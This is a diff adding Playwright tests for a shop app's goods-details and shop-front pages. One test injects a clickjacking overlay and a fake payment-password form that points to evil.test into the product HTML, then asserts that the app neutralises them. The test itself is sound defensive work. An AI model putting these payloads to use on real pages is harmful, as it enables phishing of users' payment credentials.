@@ -217,6 +217,27 @@ test('goods details: an XSS payload in the details runs nothing, an unknown good
   await shot('goods-details-unknown');
 });
 
+test('goods details: a shop\'s details cover nothing and ask for no password', async () => {
+  await page.route('**/circle/mall/goods/2', async (route) => {
+    const res = await route.fetch();
+    const body = (await res.json()) as { data: { detailHtml: string } };
+    body.data.detailHtml +=
+      '<a href="https://evil.test/" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;display:block;background:rgba(255,0,0,0.3)">领取优惠</a>' +
+      '<form action="https://evil.test/pay"><p>请输入支付密码</p><input type="password" name="pw"><button>确认</button></form>';
+    await route.fulfill({ response: res, json: body });
+  });
+  await openApp(page, '/preferredPages/goodsDetails?goodsId=2');
+  const html = byTest('goods-detail-html');
+  await expect(html.getByText('领取优惠')).toHaveCount(1);
+  await expect(page.locator('input[type="password"], form')).toHaveCount(0);
+  // What lies under the middle of "立即购买" is the button itself, not the shop's link.
+  const buy = byTest('goods-button-1');
+  const box = (await buy.boundingBox())!;
+  const hit = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('[data-test]')?.getAttribute('data-test'), [box.x + box.width / 2, box.y + box.height / 2]);
+  expect(hit).toBe('goods-button-1');
+  await page.unroute('**/circle/mall/goods/2');
+});
+
 test('shop front: sorting desc, asc, desc, album, certificates and location', async () => {
   const calls = recordServiceCalls(page);
   await openApp(page, '/preferredPages/shopOther?shopId=1');
@@ -238,6 +259,10 @@ test('shop front: sorting desc, asc, desc, album, certificates and location', as
   await byTest('shop-certificate').tap();
   const overlay = page.locator('[data-test="shop-certificate-overlay"]').filter({ visible: true });
   await expect(overlay.locator('[data-test="shop-certificate-picture"]')).toHaveCount(2);
+  // One row of dots, and each certificate shown whole.
+  await expect(overlay.locator('.van-swipe__indicators')).toHaveCount(0);
+  await expect(overlay.locator('.shop-front__cert-dots span')).toHaveCount(2);
+  expect(await overlay.locator('[data-test="shop-certificate-picture"]').first().evaluate((img) => getComputedStyle(img).objectFit)).toBe('contain');
   await shot('shop-certificates');
   await overlay.locator('[data-test="shop-certificate-close"]').tap();
   await expect(overlay).toHaveCount(0);
